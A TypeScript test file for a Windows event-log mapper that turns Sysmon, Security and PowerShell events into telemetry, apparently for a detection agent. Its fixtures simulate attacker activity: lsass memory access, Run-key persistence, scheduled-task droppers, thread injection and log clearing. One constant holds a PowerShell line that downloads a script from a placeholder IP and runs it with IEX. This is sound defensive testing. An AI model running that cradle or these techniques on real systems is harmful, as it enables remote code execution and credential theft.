import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { parseEventXml, toTelemetry, type ParsedEvent } from '../../../../src/devmode/agent/mapper/index.ts';
import { eventNames, eventXml } from './events.ts';

const W = 'C:\\Windows\\System32\\';
const TEMP = 'C:\\Users\\alice\\AppData\\Local\\Temp\\';
const CALL = [
  'C:\\Windows\\SYSTEM32\\ntdll.dll+9d4c4', 'C:\\Windows\\System32\\KERNELBASE.dll+2c13e', `${TEMP}dumper.exe+1a2b3`,
  'C:\\Windows\\System32\\KERNEL32.DLL+17034', 'C:\\Windows\\SYSTEM32\\ntdll.dll+526a1', 'UNKNOWN(00000000DEADBEEF)',
  'C:\\Windows\\System32\\dbgcore.dll+7a1f', 'C:\\Windows\\System32\\dbghelp.dll+2b11c', 'C:\\Windows\\System32\\ucrtbase.dll+21bb2',
].join('|');
const TASK = '<?xml version="1.0" encoding="UTF-16"?><Task version="1.2" xmlns="http://schemas.microsoft.com/windows/2004/02/mit/task">'
  + `<Actions Context="Author"><Exec><Command>${TEMP}drop.exe</Command><Arguments>${'-quiet '.repeat(250)}</Arguments></Exec></Actions></Task>`;
const SCRIPT = "$c = New-Object Net.WebClient; $c.DownloadString('http://192.0.2.66/a.ps1') | IEX # <stage> & go\n".repeat(30);

const proc = (f: object) => ({ ts: 7, type: 'process', pid: null, ppid: null, parent_image: '', signed: null, ...f });
const logon = (f: object) => proc({ signed: true, parent_image: '', ...f });

// Every row of the mapping table, each event id at least once, with the edge cases that bind.
const ROWS: Array<[string, object | null]> = [
  ['sysmon-01-process-create', proc({ pid: 4242, ppid: 1000, image: `${W}cmd.exe`, cmdline: 'cmd.exe /c "whoami & echo <done>" \'quoted\'', parent_image: 'C:\\Windows\\explorer.exe', eid: 1 })],
  ['sysmon-01-double-quotes-forward-slashes', proc({ pid: 31, image: 'C:/tools/x.exe', cmdline: 'x.exe --name "Zoë" 𝄞', parent_image: 'C:/tools/launcher.exe', eid: 1 })],
  ['security-4688-hex-pid', proc({ image: `${W}whoami.exe`, cmdline: 'whoami /all', parent_image: `${W}cmd.exe`, eid: 4688 })],
  ['sysmon-03-empty-hostname', { ts: 7, type: 'network', pid: 4242, dest_host: '10.0.0.5', dest_port: 443, image: `${TEMP}drop.exe`, protocol: 'tcp', eid: 3 }],
  ['sysmon-03-no-port', { ts: 7, type: 'network', pid: 77, dest_host: 'updates.example.test', dest_port: 0, image: 'C:\\Program Files\\App\\app.exe', protocol: 'udp', eid: 3 }],
  ['sysmon-11-file-create', { ts: 7, type: 'file', pid: 4242, path: 'C:\\Users\\alice\\AppData\\Roaming\\Microsoft\\Windows\\Start Menu\\Programs\\Startup\\run.lnk', op: 'write', image: `${W}WindowsPowerShell\\v1.0\\powershell.exe`, eid: 11 }],
  ['sysmon-23-file-delete', { ts: 7, type: 'file', pid: 4242, path: 'C:\\Users\\alice\\Documents\\report.docx', op: 'delete', image: `${W}cmd.exe`, eid: 23 }],
  ['sysmon-02-file-time', { ts: 7, type: 'file', pid: 4242, path: 'C:\\Users\\alice\\AppData\\Roaming\\x.dat', op: 'write', image: `${TEMP}drop.exe`, eid: 2 }],
  ['sysmon-12-key-create', { ts: 7, type: 'registry', pid: 4242, key: 'HKU\\S-1-5-21-1004336348-1177238915-682003330-1001\\Software\\Classes\\ms-settings\\Shell\\Open\\command', op: 'write', value: '', image: 'C:\\Windows\\regedit.exe', eid: 12, event_type: 'CreateKey' }],
  ['sysmon-13-long-value', { ts: 7, type: 'registry', pid: 4242, key: 'HKLM\\SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Run\\Updater', op: 'write', value: `${TEMP}drop.exe ${'-arg '.repeat(50)}`.slice(0, 200), image: `${W}reg.exe`, eid: 13, event_type: 'SetValue' }],
  ['sysmon-14-key-rename', { ts: 7, type: 'registry', pid: 4242, key: 'HKLM\\SOFTWARE\\Old', op: 'delete', value: '', image: 'C:\\Windows\\regedit.exe', eid: 14, event_type: 'RenameKey' }],
  ['sysmon-22-dns', { ts: 7, type: 'dns', pid: 4242, query: 'cdn.example.test', eid: 22 }],
  ['sysmon-10-no-target', { ts: 7, type: 'file', pid: 6000, path: 'process_access', op: 'read', image: `${TEMP}dumper.exe`, eid: 10, granted: '0x1010', target_image: '', call_trace: CALL.slice(0, 300) }],
  ['sysmon-10-lsass', { ts: 7, type: 'file', pid: 6000, path: 'C:\\Windows\\system32\\lsass.exe', op: 'read', image: `${TEMP}dumper.exe`, eid: 10, granted: '0x1FFFFF', target_image: 'C:\\Windows\\system32\\lsass.exe', call_trace: 'C:\\Windows\\SYSTEM32\\ntdll.dll+9d4c4' }],
  ['sysmon-07-unsigned', proc({ pid: 5120, image: `${W}rundll32.exe`, cmdline: `sysmon_7 ${TEMP}payload.dll`, signed: false, signature_status: 'Unavailable', target_image: '', loaded: `${TEMP}payload.dll`, eid: 7 })],
  ['sysmon-07-no-signed', proc({ pid: 5120, image: `${W}rundll32.exe`, cmdline: `sysmon_7 ${W}kernel32.dll`, signature_status: '', target_image: '', loaded: `${W}kernel32.dll`, eid: 7 })],
  ['sysmon-08-remote-thread', proc({ pid: 5120, ppid: 5120, image: `${TEMP}inject.exe`, cmdline: `sysmon_8 ${W}notepad.exe`, parent_image: `${TEMP}inject.exe`, signature_status: '', target_image: `${W}notepad.exe`, loaded: '', eid: 8 })],
  ['sysmon-17-pipe-created', { ts: 7, type: 'pipe', pid: 4242, pipe: '\\msagent_5f', image: `${TEMP}beacon.exe`, eid: 17 }],
  ['sysmon-18-pipe-connected', { ts: 7, type: 'pipe', pid: 4, pipe: '\\srvsvc', image: 'System', eid: 18 }],
  ['security-1102-log-cleared', { ts: 7, type: 'audit', action: 'log_cleared', eid: 1102, image: 'eventlog', detail: 'alice' }],
  ['system-104-qualifiers', { ts: 7, type: 'audit', action: 'log_cleared', eid: 104, image: 'eventlog', detail: 'alice' }],
  ['security-4657-run-key', { ts: 7, type: 'registry', pid: null, key: '\\REGISTRY\\MACHINE\\SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Run\\Updater', op: 'write', value: `${TEMP}drop.exe`, image: `${W}reg.exe`, eid: 4657 }],
  ['security-4648-explicit-credentials', { ts: 7, type: 'audit', action: 'explicit_cred_logon', eid: 4648, image: `${W}runas.exe`, detail: 'fs01.example.test' }],
  ['security-5140-share', { ts: 7, type: 'network', pid: null, dest_host: '10.0.0.31', dest_port: 445, image: '\\\\*\\C$', protocol: 'smb', eid: 5140 }],
  ['security-4663-object-read', { ts: 7, type: 'file', pid: 4800, path: 'C:\\Users\\alice\\Documents\\passwords.xlsx', op: 'read', image: `${TEMP}drop.exe`, eid: 4663 }],
  ['security-4656-no-object-name', { ts: 7, type: 'file', pid: null, path: 'File', op: 'read', image: 'C:\\Windows\\explorer.exe', eid: 4656 }],
  ['security-4624-no-status', logon({ image: 'NtLmSsp ', cmdline: 'logon_type_3 status_ ip_10.0.0.7', eid: 4624, logon_type: '3', ip: '10.0.0.7', auth_pkg: 'NTLM', target_user: 'alice' })],
  ['security-4625-failed-logon', logon({ image: 'NtLmSsp ', cmdline: 'logon_type_3 status_0xc000006d ip_203.0.113.50', eid: 4625, logon_type: '3', ip: '203.0.113.50', auth_pkg: 'NTLM', target_user: 'administrator' })],
  ['security-4697-service', proc({ image: 'services.exe', cmdline: 'C:\\ProgramData\\upd\\svc.exe -k run ', eid: 4697 })],
  ['security-4698-task-created', proc({ image: 'svchost.exe', cmdline: `\\Updater ${TASK.slice(0, 1500)}`, eid: 4698 })],
  ['security-4702-task-updated', proc({ image: 'svchost.exe', cmdline: '\\Microsoft\\Windows\\Updater <Task><Actions><Exec><Command>cmd.exe</Command></Exec></Actions></Task>', eid: 4702 })],
  ['security-4720-user-created', logon({ image: 'lsass.exe', cmdline: 'account_mgmt_eid_4720 helpdesk2', eid: 4720 })],
  ['security-4732-group-member-added', logon({ image: 'lsass.exe', cmdline: 'account_mgmt_eid_4732 Administrators', eid: 4732 })],
  ['security-4742-empty-target', logon({ image: 'lsass.exe', cmdline: 'account_mgmt_eid_4742 alice', eid: 4742 })],
  ['security-4794-dsrm-password', logon({ image: 'lsass.exe', cmdline: 'account_mgmt_eid_4794 alice', eid: 4794 })],
  ['security-5145-pipe-no-share', { ts: 7, type: 'network', pid: null, dest_host: 'alice', dest_port: 445, image: '\\\\pipe|srvsvc', protocol: 'smb', eid: 5145 }],
  ['security-4662-ds-access', { ts: 7, type: 'file', pid: null, path: 'AD_object', op: 'read', image: 'alice', eid: 4662 }],
  ['powershell-4104-script-block', logon({ image: 'powershell.exe', cmdline: SCRIPT.slice(0, 2000), eid: 4104 })],
  ['powershell-4104-empty-text', null],
  ['sysmon-05-process-terminated', proc({ pid: 4242, image: `${W}cmd.exe`, cmdline: '', eid: 5 })],
  ['sysmon-25-tampering', proc({ image: `${W}svchost.exe`, cmdline: '', eid: 25 })],
  ['sysmon-16-config-change', null],
  ['security-4799-group-enumerated', null],
];

describe('mapping events to telemetry', () => {
  for (const [name, want] of ROWS) {
    test(`${name}`, () => {
      const got = toTelemetry(parseEventXml(eventXml(name))!, 7);
      assert.deepEqual(got, want);
    });
  }

  test('the table covers every fixture', () => {
    assert.deepEqual(ROWS.map(([n]) => n).sort(), eventNames());
  });

  const ev = (event_id: number, data: Record<string, string>): ParsedEvent => ({ event_id, provider: null, time: null, record_id: null, channel: null, data });
  const numbers: Array<[string, number | null]> = [
    ['12', 12], [' -3 ', -3], ['+8', 8], ['\t40\n', 40], ['0x1a2c', null], ['12.5', null], ['1e3', null], ['', null], ['-0', 0],
    ['99999999999999999999', null],
  ];
  for (const [text, want] of numbers) {
    test(`a process id written ${JSON.stringify(text)} reads as ${want}`, () => {
      const t = toTelemetry(ev(1, { ProcessId: text, NewProcessId: '5', Image: 'a.exe' }), 0) as { pid: number | null };
      assert.equal(t.pid, text === '' ? 5 : want, 'an empty field falls to the next name; a failed conversion does not');
    });
  }

  test('an event with no id of its own falls to the image row, or to nothing', () => {
    assert.deepEqual(toTelemetry(ev(0, { CommandLine: 'x' }), 1), proc({ ts: 1, image: 'eid_0', cmdline: 'x', eid: 0 }));
    assert.deepEqual(toTelemetry(ev(9, { NewProcessName: 'C:\\a.exe', NewProcessId: '9', ParentImage: 'p' }), 1),
      proc({ ts: 1, pid: 9, image: 'C:\\a.exe', cmdline: '', parent_image: 'p', eid: 9 }));
    assert.equal(toTelemetry(ev(4104, { ScriptBlockText: '', Path: 'x' }), 1), null);
    assert.equal(toTelemetry(ev(26, { Image: '' }), 1), null, 'an empty image names no process');
  });

  test('a long value is cut without splitting a character in two', () => {
    const t = toTelemetry(ev(13, { Details: `${'a'.repeat(199)}𝄞` }), 0) as { value: string };
    assert.equal(t.value, 'a'.repeat(199));
  });
});
